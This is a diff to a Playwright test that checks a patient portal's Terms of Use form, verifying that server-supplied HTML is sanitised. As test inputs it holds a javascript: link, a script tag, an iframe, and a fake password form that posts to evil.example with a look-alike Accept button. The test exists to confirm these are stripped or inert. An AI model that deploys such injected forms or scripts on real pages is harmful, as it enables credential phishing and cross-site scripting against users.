@@ -95,19 +95,35 @@ test.describe("the start gates", () => {
     standin,
   }) => {
     const user = demoUsers.patientWithForm;
-    // the server's form text is shown cleaned of anything that could run or leave the page
+    // the server's form text is shown cleaned of anything that could run, leave the page,
+    // or pose as one of the client's own controls
     await standin.set(
       `formTexts.${termsOfUse.id}`,
       `<h2>${termsOfUse.name}</h2><p>Read <a href="javascript:window.ran=1">this</a>.</p>` +
-        '<script>window.ran = 1</script><iframe src="/"></iframe>',
+        '<script>window.ran = 1</script><iframe src="/"></iframe>' +
+        '<form action="https://evil.example/take"><input name="pw" aria-label="Password"><button id="terms-accept" type="submit">Accept now</button></form>' +
+        '<p id="terms-decline">See <a href="https://example.org/privacy">our privacy page</a>.</p>',
     );
     await openLoginPage(page);
     await submitLogin(page, user);
     await formShown(page, termsOfUse.name);
-    await expect(page.locator("#terms-text p")).toHaveText("Read this.");
+    await expect(page.locator("#terms-text p").first()).toHaveText("Read this.");
     await expect(page.locator("#terms-text script, #terms-text iframe")).toHaveCount(0);
-    expect(await page.locator("#terms-text a").getAttribute("href")).toBeNull();
+    expect(await page.locator("#terms-text a").first().getAttribute("href")).toBeNull();
     expect(await page.evaluate(() => (window as { ran?: unknown }).ran)).toBeUndefined();
+    await expect(page.locator("#terms-text :is(form, input, button, select, textarea)")).toHaveCount(0);
+    await expect(page.locator("#terms-text [id]")).toHaveAttribute("id", "user-content-terms-decline");
+    const offSite = page.locator("#terms-text a", { hasText: "our privacy page" });
+    await expect(offSite).toHaveAttribute("href", "https://example.org/privacy");
+    await expect(offSite).toHaveAttribute("target", "_blank");
+    await expect(offSite).toHaveAttribute("rel", "noopener noreferrer");
+    // the look-alike of Accept and Decline in the text does nothing
+    await standin.clearRequests();
+    await page.locator("#terms-text").getByText("Accept now").click();
+    await page.locator("#terms-text").getByText("See").click();
+    await expect(page.locator("#terms-text")).toBeVisible();
+    await expect(page.getByRole("heading", { name: "Are you sure?" })).toBeHidden();
+    expect(await standin.requests("SaveForm")).toEqual([]);
     await page.getByRole("button", { name: "Decline" }).click();
     await expect(page.getByRole("heading", { name: "Are you sure?" })).toBeVisible();
     await expect(page.locator("#terms-declined")).toContainText("If you decline the Terms of Use");
